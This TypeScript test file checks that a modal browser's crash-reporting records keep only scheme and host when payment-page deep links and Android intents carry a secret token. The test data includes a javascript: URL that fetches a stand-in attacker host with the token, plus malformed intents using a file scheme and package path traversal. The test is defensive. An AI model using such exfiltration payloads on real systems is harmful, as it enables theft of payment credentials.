import { fakePlatform, installFakePlatform } from '../../src/testing/fakePlatform';
import { reportFigure } from '../figures';
import { loadModalFonts, renderModalBrowser } from '../modalBrowser';

beforeAll(loadModalFonts);

const SECRET = 'tok3nS3cret';
const GAME = 'https://games.example/lucky';

/** Addresses a payment page hands the modal browser, each carrying a token past its host. */
const addresses = [
  `paypal://checkout?token=${SECRET}`,
  `revolut://pay/${SECRET}`,
  `upi:pay?pa=shop&tr=${SECRET}`,
  `bankapp://user:${SECRET}@pay/checkout`,
  `intent://pay/checkout?token=${SECRET}#Intent;scheme=bankapp;package=com.bank.app;end`,
  `intent://pay/checkout?token=${SECRET}#Intent;scheme=bankapp;end`,
  // Malformed: refused, and recorded.
  `intent://pay/checkout?token=${SECRET}#Intent;scheme=bank app;end`,
  `intent://pay/${SECRET}#Intent;scheme=file;end`,
  `intent://pay/checkout?token=${SECRET};scheme=bankapp;end`,
  `intent://pay?token=${SECRET}#Intent;scheme=bankapp;package=../x;end`,
  `javascript:fetch('https://evil.example/?${SECRET}')`,
];

/** Every breadcrumb and error record, as text. */
function records(): string {
  return fakePlatform()
    .log.of('crashReporting')
    .flat()
    .map((value) =>
      value instanceof Error ? `${value.name} ${value.message}` : JSON.stringify(value),
    )
    .join('\n');
}

type Failure = [name: string, arrange: () => void];

const failures: Failure[] = [
  ['the system and the launcher take the address', () => undefined],
  [
    'no app takes it, and the platform error quotes it whole',
    () => {
      const { services, controls } = fakePlatform();
      controls.urlOpener.canOpen = () => {
        throw new Error('No Activity found to handle the address');
      };
      services.intents.startActivity = async (_action, params) => {
        throw new Error(`No Activity found to handle Intent { act=VIEW dat=${params.data} }`);
      };
    },
  ],
];

test('modal records: deep links and intents reach breadcrumbs and records with scheme and host only', async () => {
  const leaks: string[] = [];
  let tried = 0;
  for (const os of ['android', 'ios'] as const) {
    for (const [name, arrange] of failures) {
      for (const address of addresses) {
        tried += 1;
        installFakePlatform();
        fakePlatform().controls.device.os = os;
        arrange();
        const probe = renderModalBrowser();
        probe.host.post({ type: 'SET_EXTERNAL_LINK', payload: { url: GAME, modal: true } });
        probe.askModal(address);
        await probe.settle();
        await probe.settle();
        if (records().includes(SECRET)) leaks.push(`${os}, ${name}: ${address}`);
        probe.host.unmount();
      }
    }
  }
  reportFigure(
    'modal records',
    `${tried} tried, ${leaks.length} unsafe let through (records with a token)`,
  );
  expect(leaks).toEqual([]);
});
